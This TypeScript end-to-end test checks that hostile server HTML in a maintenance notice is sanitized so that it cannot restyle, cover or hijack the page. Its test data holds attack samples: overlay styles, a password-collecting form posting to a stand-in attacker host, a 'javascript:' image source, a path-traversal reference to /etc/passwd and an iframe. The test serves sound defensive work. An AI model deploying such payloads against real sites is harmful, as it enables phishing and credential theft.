// Hostile server HTML in Chromium: a maintenance notice that tries to restyle
// the page, cover it, collect input or leave the app.
import { afterAll, beforeAll, expect, it } from 'vitest'
import { describeE2E, startHarness, type Harness } from './harness'
import { dev, front } from './steps'

const HOSTILE = [
  '<style>.mt__reload{display:none!important} body{background:red}</style>',
  '<p style="color: #fe237b; font-weight: 700; position: fixed; inset: 0; z-index: 99999; background: #000">今晚 22:00 起维护</p>',
  '<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:#000">遮罩</div>',
  '<form action="https://evil.test/steal"><input name="pwd" placeholder="密码"><button>提交</button></form>',
  '<a href="https://status.lumeno.test/" target="_self" data-testid="web-link">维护进度</a>',
  '<a href="/" id="home-link">首页</a>',
  '<img src="/static/login/maintain.png" alt="own">',
  '<img src="https://img.lumeno.test/a.png" alt="web">',
  '<img src="javascript:alert(1)" alt="js"><img src="data:image/png;base64,AAAA" alt="data"><img src="/static/../../etc/passwd" alt="up">',
  '<iframe src="https://evil.test/"></iframe><svg><a href="https://evil.test/">svg</a></svg>',
].join('')

describeE2E('server HTML stays inside its box', () => {
  let h: Harness

  beforeAll(async () => {
    h = await startHarness()
  })
  afterAll(() => h?.close())

  it('a maintenance notice keeps the page usable and its links open outside the app', async () => {
    await dev(h, '_dev/fault', { kind: 'maintenance', n: 1000, whgg: HOSTILE })
    const w = await h.newPage()
    const { page } = w
    await page.addInitScript(() => {
      const opened: string[] = ((window as unknown as { __opened: string[] }).__opened = [])
      window.open = ((url: string) => {
        opened.push(String(url))
        return null
      }) as typeof window.open
    })
    try {
      await page.goto(h.url)
      await expect.poll(() => front(page), { timeout: 15000 }).toBe('pages/login/maintained')
      const notice = page.getByTestId('notice')
      await expect.poll(() => notice.textContent()).toContain('今晚 22:00 起维护')
      await h.screenshot(page, 'rich-text-hostile-maintenance')

      expect(await page.locator('.page style, [data-testid="notice"] form, [data-testid="notice"] input, [data-testid="notice"] button, [data-testid="notice"] iframe, [data-testid="notice"] svg').count()).toBe(0)
      // Text styles stay; placing does not.
      const p = notice.locator('p').first()
      expect(await p.evaluate((el) => getComputedStyle(el).position)).toBe('static')
      expect(await p.evaluate((el) => getComputedStyle(el).fontWeight)).toBe('700')
      expect(await notice.locator('div').first().evaluate((el) => getComputedStyle(el).position)).toBe('static')
      expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
      expect(await notice.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('alt')))).toEqual(['own', 'web'])

      const reload = page.getByTestId('reload')
      expect(await reload.isVisible()).toBe(true)
      // The button is not covered by anything of the notice.
      const box = (await reload.boundingBox())!
      expect(await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('[data-testid="reload"]') !== null, [box.x + box.width / 2, box.y + box.height / 2])).toBe(true)

      const before = page.url()
      await notice.getByText('维护进度').click()
      await notice.getByText('首页').click()
      expect(page.url()).toBe(before)
      expect(await front(page)).toBe('pages/login/maintained')
      expect(await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://status.lumeno.test/'])
      expect(w.pageErrors).toEqual([])
    } finally {
      await dev(h, '_dev/fault', { kind: 'maintenance', n: 0 })
    }
  })
})
